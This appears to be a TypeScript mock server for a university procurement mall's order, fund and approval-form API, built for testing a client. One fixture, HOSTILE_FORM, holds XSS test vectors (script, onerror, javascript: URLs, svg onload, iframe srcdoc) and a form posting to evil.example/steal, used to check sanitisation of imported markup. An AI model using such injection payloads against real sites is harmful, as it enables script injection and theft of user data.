import type { Context, Hono } from 'hono'
import { expired, tokenOf } from './auth'
import { fail, ok } from './envelope'
import { fixtureOn, HOSTILE_FIXTURE, LONG_TEXTS_FIXTURE, onFixture } from './fixtures'
import { catalogueOf, skuWithProduct } from './mall_catalogue'
import type { PortalUser, SandboxData, SandboxState } from './state'

/**
 * Orders of the sandbox mall: project funds (one that the server refuses), approval forms (one
 * with hostile markup under the hostile-html fixture), order creation that checks and records its body, order lists by status
 * filter in pages of 10, counters worked out from the orders, cancelling (status 1 only), pickup
 * confirmation (shipment status 2 only) and the pickup records.
 */

const PAGE_SIZE = 10
/** Orders of mixed statuses behind the named ones, by default. */
const DEFAULT_GENERATED = 22

interface OrderLine {
  id: number
  skuId: number
  /** The SKU as sent; null for a line whose SKU lost its product. */
  sku: Record<string, unknown> | null
  skuName: string
  price: string
  quantity: number
  shipmentStatus: number
  receivedAt: string
}

interface Order {
  id: number
  status: number
  budgetId: number
  runId: number
  pickupLocationId: number
  remarks: string
  createdAt: string
  lines: OrderLine[]
}

interface MallOrdersData {
  orders: Order[]
  nextOrderId: number
  nextLineId: number
  /** Every create-order body received, refused ones included, oldest first. */
  bodies: unknown[]
  /** The order list answers code 0 with null data (a server that lost its page). */
  listAnswersNull?: boolean
}

export const FUNDS = [
  { id: 1, name: '学院年度办公经费', remaining_amount: '52000.00' },
  { id: 2, name: '实验室建设专项资金', remaining_amount: '180000.00' },
  // the server refuses orders charged to it
  { id: 3, name: '科研启动经费（余额不足）', remaining_amount: '0.00' },
]
const REFUSED_FUND = 3
export const REFUSAL_TEXT = '该项目资金余额不足'

const FORM_TABLE =
  '<h3 style="text-align:center">办公用品采购申请单</h3>' +
  '<table><tr><th>申请人</th><td>王老师</td><th>部门</th><td>信息工程学院</td></tr>' +
  '<tr><th>用途</th><td colspan="3">日常教学办公</td></tr>' +
  '<tr><th>金额</th><td colspan="3">￥ 1,250.00</td></tr></table>'
const HOSTILE_FORM =
  '<p id="form-hostile">含外部内容的申请单</p>' +
  '<script>parent.__formScript = 1</script>' +
  '<img src="x" onerror="parent.__formScript = 2">' +
  '<a href="javascript:parent.__formScript = 3">查看</a>' +
  '<svg onload="parent.__formScript = 4"></svg>' +
  '<iframe srcdoc="<script>parent.parent.__formScript = 5</script>"></iframe>' +
  '<div style="background:url(javascript:parent.__formScript=6)">背景</div>' +
  '<form action="https://evil.example/steal"><input name="q" value="x"><button>提交</button></form>'

export const FORMS = [
  { RUN_ID: 9001, RUN_NAME: '办公用品采购申请-031', template: FORM_TABLE },
  { RUN_ID: 9002, RUN_NAME: '实验耗材申领单（化学实验室）', template: '<p>实验耗材申领：烧杯 20 个</p>' },
  {
    RUN_ID: 9003,
    RUN_NAME: '外部系统导入的申请单',
    template: '<p>由资产管理系统导入的申请单：打印机硒鼓 2 个</p>',
  },
  { RUN_ID: 9004, RUN_NAME: '空白申请单', template: '' },
]

const LOCATIONS: Record<number, { name: string; address: string }> = {
  1: { name: '东区仓库', address: '东区实验楼一层 101' },
  2: { name: '图书馆取货点', address: '图书馆负一层 B12' },
  3: { name: '西区后勤中心', address: '西区后勤楼二层' },
}

function pad(n: number, size: number): string {
  return String(n).padStart(size, '0')
}

const DAY = 24 * 3600
/** The institution's clock: the server writes its times in China time. */
const CHINA_OFFSET = 8 * 3600

/** "2024-05-06 09:30:00" in China time, for epoch seconds. */
function timeText(seconds: number): string {
  return new Date((seconds + CHINA_OFFSET) * 1000).toISOString().slice(0, 19).replace('T', ' ')
}

/** A working-hours moment (08:00-17:59 China time) `days` whole days before `t`, varied by `n`. */
function workdayTime(t: number, days: number, n: number): number {
  const midnight = Math.floor((t - days * DAY + CHINA_OFFSET) / DAY) * DAY - CHINA_OFFSET
  return midnight + 8 * 3600 + ((n * 37) % 600) * 60
}

function lineOf(
  data: MallOrdersData,
  productId: number,
  index: number,
  shipment: number,
  quantity = 1,
): OrderLine {
  const skuId = productId * 10 + index + 1
  const sku = skuWithProduct(skuId) ?? null
  const id = data.nextLineId++
  return {
    id,
    skuId,
    sku,
    skuName: String(sku?.['sku_name'] ?? ''),
    price: String(sku?.['framework_price'] ?? '0'),
    quantity,
    shipmentStatus: shipment,
    receivedAt: '',
  }
}

/** A line of the order kinds the order pages tell apart by status and shipment. */
function namedOrders(data: MallOrdersData): Omit<Order, 'id'>[] {
  const base = { budgetId: 1, runId: 9001, pickupLocationId: 2, createdAt: '', remarks: '' }
  const noProduct: OrderLine = {
    ...lineOf(data, 9, 0, 3),
    sku: { id: 999, sku_name: '旧规格', framework_price: '3.00' },
    skuName: '旧规格',
    price: '3.00',
  }
  return [
    // cancellable, without a remark
    { ...base, status: 1, lines: [lineOf(data, 1, 0, 0, 2), lineOf(data, 5, 1, 0)] },
    // one line of each shipment status
    {
      ...base,
      status: 3,
      remarks: '请尽快配送',
      runId: 9003,
      lines: [lineOf(data, 6, 0, 0), lineOf(data, 7, 1, 1), lineOf(data, 8, 2, 2, 3), lineOf(data, 11, 3, 3)],
    },
    { ...base, status: 2, lines: [lineOf(data, 12, 0, 0)] },
    { ...base, status: 8, lines: [lineOf(data, 13, 0, 0)] },
    { ...base, status: 6, runId: 0, lines: [lineOf(data, 14, 0, 3), noProduct] },
    { ...base, status: 9, lines: [lineOf(data, 15, 1, 3)] },
    { ...base, status: 4, runId: 9004, lines: [lineOf(data, 16, 0, 2)] },
    { ...base, status: 7, lines: [lineOf(data, 17, 0, 0)] },
  ]
}

function generatedOrder(data: MallOrdersData, n: number): Omit<Order, 'id'> {
  const status = (n % 9) + 1
  const shipment = status === 3 ? 0 : status === 4 || status === 5 ? 2 : status === 6 ? 3 : 0
  return {
    status,
    budgetId: 1 + (n % 2),
    runId: 9001 + (n % 2),
    pickupLocationId: 1 + (n % 3),
    remarks: n % 4 === 0 ? `第${n}批` : '',
    createdAt: '',
    lines: [lineOf(data, 20 + (n % 60), n % 4, shipment, 1 + (n % 3))],
  }
}

/**
 * Fills the orders: `generated` mixed orders, oldest, under the named ones, newest first; three a
 * day back from `t` (the world's start), a collected line picked up a day after its order.
 */
function seedOrders(data: MallOrdersData, generated: number, t: number): void {
  data.nextLineId = 1
  const older = Array.from({ length: generated }, (_, n) => generatedOrder(data, n))
  const named = namedOrders(data)
  const all = [...named, ...older.reverse()]
  const count = all.length
  data.orders = all.map((order, i) => {
    const id = count - i
    const created = workdayTime(t, 1 + Math.floor(i / 3), id)
    for (const line of order.lines)
      if (line.shipmentStatus === 3)
        line.receivedAt = timeText(Math.min(created + DAY + line.id * 60, Math.floor(t / 60) * 60 - 600))
    return { ...order, id, createdAt: timeText(created) }
  })
  data.nextOrderId = count + 1
}

/** What the long-texts fixture adds to every ordered line's SKU name (its 规格). */
export const LONG_SKU_SUFFIX = '（0.5mm 子弹头 按动式 替芯通用 12支/盒 整箱装）'

onFixture(LONG_TEXTS_FIXTURE, (state) => {
  for (const order of ordersOf(state).orders) for (const line of order.lines) line.skuName += LONG_SKU_SUFFIX
})

const stores = new WeakMap<SandboxData, MallOrdersData>()
function ordersOf(state: SandboxState): MallOrdersData {
  let store = stores.get(state.data)
  if (!store) {
    store = { orders: [], nextOrderId: 1, nextLineId: 1, bodies: [] }
    seedOrders(store, DEFAULT_GENERATED, state.data.startedAt)
    stores.set(state.data, store)
  }
  return store
}

function totalText(lines: readonly OrderLine[]): string {
  const cents = lines.reduce((sum, l) => sum + Math.round(Number(l.price) * 100 || 0) * l.quantity, 0)
  return (cents / 100).toFixed(2)
}

function userJson(user: PortalUser | undefined): Record<string, unknown> | null {
  if (!user) return null
  return { nickname: '', username: user.username, realname: user.realname, mobile: user.mobile }
}

function lineJson(line: OrderLine, orderId: number): Record<string, unknown> {
  return {
    id: line.id,
    order_id: orderId,
    sku_id: line.skuId,
    sku_name: line.skuName,
    price: line.price,
    quantity: line.quantity,
    total_price: totalText([line]),
    shipment_status: line.shipmentStatus,
    received_at: line.receivedAt,
    sku: line.sku,
  }
}

function orderJson(order: Order, user: PortalUser | undefined, lines = order.lines): Record<string, unknown> {
  const fund = FUNDS.find((f) => f.id === order.budgetId)
  const place = LOCATIONS[order.pickupLocationId]
  return {
    id: order.id,
    order_no: `DD${order.createdAt.slice(0, 10).replaceAll('-', '')}${pad(order.id, 6)}`,
    status: order.status,
    total_amount: totalText(order.lines),
    created_at: order.createdAt,
    remarks: order.remarks,
    run_id: order.runId,
    budget_id: order.budgetId,
    budget: fund ? { id: fund.id, name: fund.name } : null,
    pickup_location_id: order.pickupLocationId,
    pickupLocation: place ? { id: order.pickupLocationId, ...place, images: [] } : null,
    user: userJson(user),
    items: lines.map((l) => lineJson(l, order.id)),
  }
}

function statusSet(filter: string): Set<number> | undefined {
  const values = filter
    .split(',')
    .map((s) => s.trim())
    .filter((s) => s !== '')
    .map(Number)
  return values.length === 0 ? undefined : new Set(values)
}

function countersOf(orders: readonly Order[]): Record<string, number> {
  const count = (...statuses: number[]) => orders.filter((o) => statuses.includes(o.status)).length
  return {
    pending_audit: count(1, 2),
    pending_shipment: count(3),
    pending_pickup: count(4, 5),
    completed: count(6, 7, 8),
    total: orders.length,
  }
}

const BODY_KEYS = ['pickup_location_id', 'budget_id', 'remarks', 'run_id', 'items', 'cartIds']
const isInt = (v: unknown): v is number => typeof v === 'number' && Number.isInteger(v)
const isDecimalText = (v: unknown): v is string => typeof v === 'string' && /^[1-9]\d*$/.test(v)

/** The refusal of a malformed create-order body, or undefined when its shape is right. */
function shapeError(body: unknown): string | undefined {
  if (typeof body !== 'object' || body === null || Array.isArray(body)) return '请求体须为 JSON 对象'
  const b = body as Record<string, unknown>
  if (Object.keys(b).join(',') !== BODY_KEYS.join(',')) return '请求字段不符'
  if (!isInt(b['pickup_location_id']) || !isInt(b['budget_id']) || !isInt(b['run_id'])) return '编号须为整数'
  if (typeof b['remarks'] !== 'string') return '备注须为文本'
  if (!Array.isArray(b['items']) || !Array.isArray(b['cartIds'])) return '商品须为列表'
  for (const item of b['items'] as unknown[]) {
    const i = item as Record<string, unknown> | null
    if (!i || Object.keys(i).join(',') !== 'sku_id,quantity') return '商品字段不符'
    if (!isDecimalText(i['sku_id']) || !isDecimalText(i['quantity'])) return '规格和数量须为数字文本'
  }
  if (!(b['cartIds'] as unknown[]).every(isInt)) return '购物车编号须为整数'
  if ((b['items'] as unknown[]).length > 0 === (b['cartIds'] as unknown[]).length > 0)
    return '商品和购物车须且只能有一项'
  return undefined
}

async function bodyOf(c: Context): Promise<unknown> {
  return c.req.json().catch(() => undefined)
}

/** Endpoints of orders, funds and approval forms below the mall API. */
export function registerMallOrderRoutes(api: Hono, state: SandboxState): void {
  const userOf = (c: Context) => {
    const id = state.data.mall.tokens[tokenOf(c)]
    return id === undefined ? undefined : state.data.portal.users.find((u) => u.id === id)
  }
  const signedIn = (c: Context) => state.data.mall.tokens[tokenOf(c)] !== undefined
  const store = () => ordersOf(state)

  api.get('/api/assets/Budget/list', (c) => {
    if (!signedIn(c)) return expired(c)
    return c.json(ok({ total: FUNDS.length, per_page: 10, current_page: 1, last_page: 1, data: FUNDS }))
  })

  api.get('/manage/oa/oa/getUserApprovals', (c) => {
    if (!signedIn(c)) return expired(c)
    return c.json(ok({ list: FORMS.map(({ RUN_ID, RUN_NAME }) => ({ RUN_ID, RUN_NAME })) }))
  })

  api.get('/manage/oa/oa/getApprovalDetail', (c) => {
    if (!signedIn(c)) return expired(c)
    const form = FORMS.find((f) => f.RUN_ID === Number(c.req.query('run_id')))
    if (!form) return c.json(fail(404, '申请单不存在'))
    // the imported form carries outside markup under the hostile-html fixture
    const template = form.RUN_ID === 9003 && fixtureOn(state, HOSTILE_FIXTURE) ? HOSTILE_FORM : form.template
    return c.json(ok({ RUN_ID: form.RUN_ID, RUN_NAME: form.RUN_NAME, processed_template: template }))
  })

  api.post('/api/assets/Order/create', async (c) => {
    if (!signedIn(c)) return expired(c)
    const body = await bodyOf(c)
    const orders = store()
    orders.bodies.push(body)
    const shape = shapeError(body)
    if (shape) return c.json(fail(422, shape))
    const b = body as {
      pickup_location_id: number
      budget_id: number
      remarks: string
      run_id: number
      items: { sku_id: string; quantity: string }[]
      cartIds: number[]
    }
    if (!FUNDS.some((f) => f.id === b.budget_id)) return c.json(fail(422, '项目资金不存在'))
    if (b.budget_id === REFUSED_FUND) return c.json(fail(1, REFUSAL_TEXT))
    if (!FORMS.some((f) => f.RUN_ID === b.run_id)) return c.json(fail(422, 'OA申请单不存在'))
    if (!LOCATIONS[b.pickup_location_id]) return c.json(fail(422, '请选择配送点'))
    const catalogue = catalogueOf(state)
    const cartLines = b.cartIds.map((id) => catalogue.cart.find((l) => l.id === id))
    if (cartLines.some((l) => l === undefined)) return c.json(fail(422, '购物车商品不存在'))
    const wanted = [
      ...b.items.map((i) => ({ skuId: Number(i.sku_id), quantity: Number(i.quantity) })),
      ...cartLines.map((l) => ({ skuId: l!.skuId, quantity: l!.quantity })),
    ]
    if (wanted.some((w) => skuWithProduct(w.skuId) === undefined)) return c.json(fail(422, '规格不存在'))
    const id = orders.nextOrderId++
    const lines = wanted.map((w) => {
      const sku = skuWithProduct(w.skuId)!
      return {
        id: orders.nextLineId++,
        skuId: w.skuId,
        sku,
        skuName: String(sku['sku_name']),
        price: String(sku['framework_price']),
        quantity: w.quantity,
        shipmentStatus: 0,
        receivedAt: '',
      }
    })
    orders.orders.unshift({
      id,
      status: 1,
      budgetId: b.budget_id,
      runId: b.run_id,
      pickupLocationId: b.pickup_location_id,
      remarks: b.remarks,
      createdAt: timeText(state.nowSeconds()),
      lines,
    })
    catalogue.cart = catalogue.cart.filter((l) => !b.cartIds.includes(l.id))
    return c.json(ok({ order_id: id }))
  })

  api.get('/api/assets/Order/list', (c) => {
    if (!signedIn(c)) return expired(c)
    if (store().listAnswersNull) return c.json(ok(null))
    const statuses = statusSet(c.req.query('status') ?? '')
    const pageNo = Math.max(1, Number(c.req.query('page') ?? 1) || 1)
    const size = Math.max(1, Number(c.req.query('pageSize') ?? PAGE_SIZE) || PAGE_SIZE)
    const found = store().orders.filter((o) => statuses === undefined || statuses.has(o.status))
    const user = userOf(c)
    return c.json(
      ok({
        total: found.length,
        per_page: size,
        current_page: pageNo,
        last_page: Math.max(1, Math.ceil(found.length / size)),
        list: found.slice((pageNo - 1) * size, pageNo * size).map((o) => orderJson(o, user)),
      }),
    )
  })

  api.get('/api/assets/Order/detail', (c) => {
    if (!signedIn(c)) return expired(c)
    const order = store().orders.find((o) => o.id === Number(c.req.query('id')))
    if (!order) return c.json(fail(404, '订单不存在'))
    return c.json(ok(orderJson(order, userOf(c))))
  })

  api.get('/api/assets/Order/statistics', (c) => {
    if (!signedIn(c)) return expired(c)
    return c.json(ok(countersOf(store().orders)))
  })

  api.post('/api/assets/Order/cancel', async (c) => {
    if (!signedIn(c)) return expired(c)
    const body = (await bodyOf(c)) as Record<string, unknown> | undefined
    const order = store().orders.find((o) => o.id === Number(body?.['id']))
    if (!order) return c.json(fail(404, '订单不存在'))
    if (order.status !== 1) return c.json(fail(1, '当前订单状态不可取消'))
    order.status = 7
    return c.json(ok(null))
  })

  api.post('/api/assets/Order/confirmReceive', async (c) => {
    if (!signedIn(c)) return expired(c)
    const body = (await bodyOf(c)) as Record<string, unknown> | undefined
    const lineId = Number(body?.['order_item_id'])
    const order = store().orders.find((o) => o.lines.some((l) => l.id === lineId))
    const line = order?.lines.find((l) => l.id === lineId)
    if (!order || !line) return c.json(fail(404, '订单商品不存在'))
    if (line.shipmentStatus !== 2) return c.json(fail(1, '该商品当前不可确认取货'))
    line.shipmentStatus = 3
    line.receivedAt = timeText(state.nowSeconds())
    if (order.lines.every((l) => l.shipmentStatus === 3)) order.status = 6
    return c.json(ok(null))
  })

  api.get('/api/assets/Order/pickedUpList', (c) => {
    if (!signedIn(c)) return expired(c)
    const user = userOf(c)
    const picked = store()
      .orders.filter((o) => o.lines.some((l) => l.shipmentStatus === 3))
      .map((o) =>
        orderJson(
          o,
          user,
          o.lines.filter((l) => l.shipmentStatus === 3),
        ),
      )
    return c.json(
      ok({ total: picked.length, per_page: picked.length, current_page: 1, last_page: 1, data: picked }),
    )
  })
}

/**
 * Test switches of the orders: GET "/sandbox/_test/mall/orders" lists the create-order bodies
 * received; POST with `{ generated: n }` reseeds the orders with n mixed ones under the named ones,
 * with `{ listAnswersNull: true }` makes the order list answer null data.
 */
export function registerMallOrderTestRoutes(app: Hono, state: SandboxState): void {
  app.get('/sandbox/_test/mall/orders', (c) => {
    const orders = ordersOf(state)
    return c.json(ok({ bodies: orders.bodies, count: orders.orders.length }))
  })
  app.post('/sandbox/_test/mall/orders', async (c) => {
    const body = ((await bodyOf(c)) ?? {}) as Record<string, unknown>
    if (typeof body['generated'] === 'number')
      seedOrders(ordersOf(state), body['generated'], state.data.startedAt)
    if (typeof body['listAnswersNull'] === 'boolean')
      ordersOf(state).listAnswersNull = body['listAnswersNull']
    return c.json(ok({ count: ordersOf(state).orders.length }))
  })
}
